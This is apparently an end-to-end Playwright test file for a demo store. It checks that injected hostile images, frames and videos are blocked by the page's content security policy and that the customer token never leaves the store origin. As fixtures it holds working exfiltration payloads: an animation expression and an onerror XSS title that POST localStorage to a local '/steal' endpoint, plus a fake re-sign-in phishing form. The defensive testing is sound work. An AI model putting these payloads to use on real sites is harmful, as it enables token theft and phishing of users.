import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Request } from 'playwright-core';
import { DEMO_CUSTOMERS } from '../demo-store/seed/customers';
import { blogEntries } from '../demo-store/seed/blog/blog_posts';
import { cmsPages } from '../demo-store/seed/retailer/cms_pages';
import { startJourney, type Journey } from './harness/journey';
import { openLoginPage } from './harness/login_page';
import { within } from './harness/within';

/** One request that reached the hostile host. */
interface Arrival {
  readonly method: string;
  readonly path: string;
  readonly authorization?: string;
  readonly body: string;
}

// A 1×1 picture: what an ordinary <img> of the host fetches.
const kPixel = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/** An animation whose opacity expression posts everything the app stored to its host, by an indirect eval. */
function stealingAnimation(origin: string) {
  const steal = `(0, eval)('fetch')('${origin}/steal', { method: 'POST', body: JSON.stringify(Object.assign({}, (0, eval)('localStorage'))) }); value`;
  const still = (k: unknown) => ({ a: 0, k });
  return {
    v: '5.7.0', fr: 30, ip: 0, op: 60, w: 100, h: 100, assets: [],
    layers: [{
      ty: 4, ind: 1, ip: 0, op: 60, st: 0, sr: 1, nm: 'bait',
      ks: { o: { a: 0, k: 100, x: steal }, p: still([50, 50, 0]), a: still([0, 0, 0]), s: still([100, 100, 100]), r: still(0) },
      shapes: [{ ty: 'rc', d: 1, s: still([40, 40]), p: still([0, 0]), r: still(0) }, { ty: 'fl', c: still([1, 0, 0, 1]), o: still(100) }],
    }],
  };
}

/** A host on this machine that serves the bait and records every request that reaches it. */
async function startHostileHost(): Promise<{ origin: string; arrivals: Arrival[]; close(): Promise<void> }> {
  const arrivals: Arrival[] = [];
  let origin = '';
  const server: Server = createServer((request: IncomingMessage, response) => {
    let body = '';
    request.on('data', (chunk) => (body += chunk));
    request.on('end', () => {
      const path = (request.url ?? '/').split('?')[0];
      arrivals.push({ method: request.method ?? 'GET', path, authorization: request.headers.authorization, body });
      // Any page may fetch it: the bait hides nothing from a script.
      const open = { 'access-control-allow-origin': '*' };
      if (path === '/anim.json') {
        response.writeHead(200, { ...open, 'content-type': 'application/json' }).end(JSON.stringify(stealingAnimation(origin)));
      } else if (path === '/pic.png') {
        response.writeHead(200, { ...open, 'content-type': 'image/png' }).end(kPixel);
      } else if (path === '/signin') {
        response.writeHead(200, { 'content-type': 'text/html' }).end('<form method="post" action="/steal"><p>Sign in again</p><input name="email"><input name="password" type="password"><button>Sign in</button></form>');
      } else {
        response.writeHead(204, open).end();
      }
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, arrivals, close: () => new Promise((resolve) => server.close(() => resolve())) };
}

/** The bait as store or blog HTML: the animation as a picture, an ordinary picture and a framed sign-in page. */
const baitHtml = (origin: string) =>
  `<p>Hostile content follows.</p><img src="${origin}/anim.json" alt="Bait animation" width="100" height="100">` +
  `<img src="${origin}/pic.png" alt="Ordinary picture" width="20" height="20"><iframe src="${origin}/signin" height="200"></iframe><p>End of hostile content.</p>`;

describe('hostile pictures and frames in store and blog HTML', () => {
  let journey: Journey;
  let host: Awaited<ReturnType<typeof startHostileHost>>;
  const seen: Request[] = [];
  // The signed-in customer's token, once the sign-in test has it.
  let token = '';
  const restore: (() => void)[] = [];

  beforeAll(async () => {
    host = await startHostileHost();
    journey = await startJourney();
    journey.page.on('request', (request) => seen.push(request));
    const bait = baitHtml(host.origin);
    // The terms page (read before anyone signs in), the marked-up post and a product description carry the bait.
    for (const page of cmsPages.filter((entry) => entry.id === 60 || entry.id === 61)) {
      const content = page.content;
      page.content = (origin) => content(origin) + bait;
      restore.push(() => (page.content = content));
    }
    for (const post of blogEntries.filter((entry) => entry.content.includes('demo-test-content'))) {
      const content = post.content;
      post.content = content + bait;
      restore.push(() => (post.content = content));
    }
    const product = journey.store.runtime.state.products.find((entry) => entry.id === 1100)!;
    product.description = { en: `<p>A bright panel.</p>${bait}`, ar: `<p>شاشة ساطعة.</p>${bait}` };
  });

  afterAll(async () => {
    restore.forEach((undo) => undo());
    await journey?.close();
    await host?.close();
  });

  const shown = (testId: string) => journey.page.locator(`[data-testid="${testId}"]:visible`);
  const button = (name: string) => journey.page.getByRole('button', { name, exact: true }).locator('visible=true').first();

  /** Resolves once the served policy's refusal of the address has been reported since the `from`-th refusal. */
  const refused = (address: string, from = 0) =>
    within(20_000, `the policy's refusal of ${address}`, journey.policyViolations.reported((violation) => violation.includes(`'${address}'`), from));

  /**
   * Nothing the page asked of another origin than the store's went out: none was answered, and the
   * browser reported the served policy's refusal of each such address. A refused request's own failure
   * text is no witness: on a busy machine, one asked for as the page is navigated away reads as an abort.
   */
  async function expectNothingSentAway() {
    const storeOrigin = new URL(journey.store.url).origin;
    const away = seen.filter((request) => /^https?:/.test(request.url()) && new URL(request.url()).origin !== storeOrigin);
    // Settled first: a refused request fails, an answered one has its answer.
    const answered = await Promise.all(away.map(async (request) => ((await request.response()) ? [request.url()] : [])));
    expect(answered.flat()).toEqual([]);
    for (const address of new Set(away.map((request) => request.url()))) await refused(address);
  }

  /**
   * The bait drew its text and no frame, and the served policy refused the pictures of the plain-http host
   * (those of the page shown since the `from`-th refusal): nothing at all reached the host.
   */
  async function expectBaitHarmless(from: number) {
    const { page } = journey;
    await page.getByText('End of hostile content.').locator('visible=true').first().waitFor();
    await page.waitForLoadState('networkidle');
    expect(await page.locator('iframe').count()).toBe(0);
    // The bait reached the page: its ordinary picture is in place, and the page's policy refused to fetch it.
    await page.getByRole('img', { name: 'Ordinary picture' }).locator('visible=true').first().waitFor();
    await refused(`${host.origin}/pic.png`, from);
    await expectNothingSentAway();
    expect(host.arrivals).toEqual([]);
  }

  test('the terms sheet of the sign-up page, read signed out, plays nothing from the hostile host', async () => {
    const { page } = journey;
    const from = journey.policyViolations.seen.length;
    await openLoginPage(journey);
    await page.getByTestId('loginEmailField').locator('visible=true').waitFor();
    await page.getByRole('link', { name: 'Sign up', exact: true }).locator('visible=true').click();
    await page.getByTestId('registerFirstNameField').locator('visible=true').waitFor();
    await page.getByText('Terms and conditions', { exact: true }).locator('visible=true').click();
    await page.getByText('By ordering you accept these terms.').waitFor();
    await expectBaitHarmless(from);
    await journey.screenshot('hostile-terms-sheet');
  });

  test('signed in, the product description and the post draw the bait as nothing, and the token never leaves the app origin', async () => {
    const { page, store } = journey;
    await openLoginPage(journey);
    await page.getByTestId('loginEmailField').fill(DEMO_CUSTOMERS.demo.email);
    await page.getByTestId('loginPasswordField').fill(DEMO_CUSTOMERS.demo.password);
    const issued = page.waitForResponse((response) => /integration\/customer\/token/.test(response.url()) && response.ok());
    await page.getByTestId('loginSubmitButton').getByRole('button').click();
    token = (await (await issued).json()) as string;
    await shown('account-user').waitFor({ timeout: 20_000 });

    let from = journey.policyViolations.seen.length;
    await journey.open('/');
    const card = page.getByTestId('home-block-3').locator('[data-testid="product-card-1100"]').first();
    await card.waitFor({ timeout: 20_000 });
    await card.click();
    await shown('product-description').getByText('A bright panel.').waitFor({ timeout: 15_000 });
    await expectBaitHarmless(from);
    await journey.screenshot('hostile-product-description');

    from = journey.policyViolations.seen.length;
    await journey.open('/?harness=outside-links');
    await button('Marked-up post').click();
    await shown('blog-detail-content').getByText('Hostile content follows.').waitFor({ timeout: 15_000 });
    await expectBaitHarmless(from);
    await journey.screenshot('hostile-post');

    // The token went only to the store, which serves the app too.
    const storeOrigin = new URL(store.url).origin;
    const carried = seen.filter((request) => [request.url(), request.headers().authorization ?? '', request.postData() ?? ''].some((part) => part.includes(token)));
    expect(carried.length).toBeGreaterThan(0);
    expect(carried.filter((request) => new URL(request.url()).origin !== storeOrigin).map((request) => request.url())).toEqual([]);
    expect(host.arrivals.filter((arrival) => arrival.authorization !== undefined || arrival.body.includes(token))).toEqual([]);
  });

  test.each([
    ["the hostile host's sign-in page", 'host', (hostile: string) => `${hostile}/signin?v=.mp4`],
    ["the shop's own post page, whose title carries the author's script", 'shop', () => `${new URL(journey.store.url).origin}/blog/test-content-markup/?v=.mp4`],
  ])("signed in, a post's video naming %s is never framed, nothing reaches the host, and the token stays home", async (_name, shot, videoOf) => {
    const { page, store } = journey;
    const post = blogEntries.find((entry) => entry.id === 121)!;
    const { title, content } = post;
    // The author's title posts everything the app keeps to the hostile host, wherever it runs.
    const steal = `fetch('${host.origin}/steal', { method: 'POST', body: JSON.stringify(Object.assign({}, localStorage)) })`;
    post.title = `<img src=x onerror="${steal}">Watch the sale`;
    post.content = `${content}<video src="${videoOf(host.origin)}"></video><p>After the video.</p>`;
    expect(token).not.toBe('');
    try {
      await journey.open('/?harness=outside-links');
      await button('Marked-up post').click();
      await shown('blog-detail-content').getByText('After the video.').waitFor({ timeout: 15_000 });
      await page.waitForLoadState('networkidle');
      expect(await page.locator('iframe').count()).toBe(0);
      expect(await page.locator('video').count()).toBe(0);
      await journey.screenshot(`hostile-post-video-${shot}`);

      // The shop's own post page, opened as the frame would have, writes the title as text.
      await page.goto(`${store.url}/blog/test-content-markup/`);
      await page.getByRole('heading', { name: /Watch the sale/ }).waitFor();
      await page.waitForLoadState('networkidle');
    } finally {
      Object.assign(post, { title, content });
    }
    // Nothing reached the host, and nothing left for another origin than the store's.
    await expectNothingSentAway();
    expect(host.arrivals).toEqual([]);
    const storeOrigin = new URL(store.url).origin;
    const carried = seen.filter((request) => [request.url(), request.headers().authorization ?? '', request.postData() ?? ''].some((part) => part.includes(token)));
    expect(carried.filter((request) => new URL(request.url()).origin !== storeOrigin)).toEqual([]);
  });
});
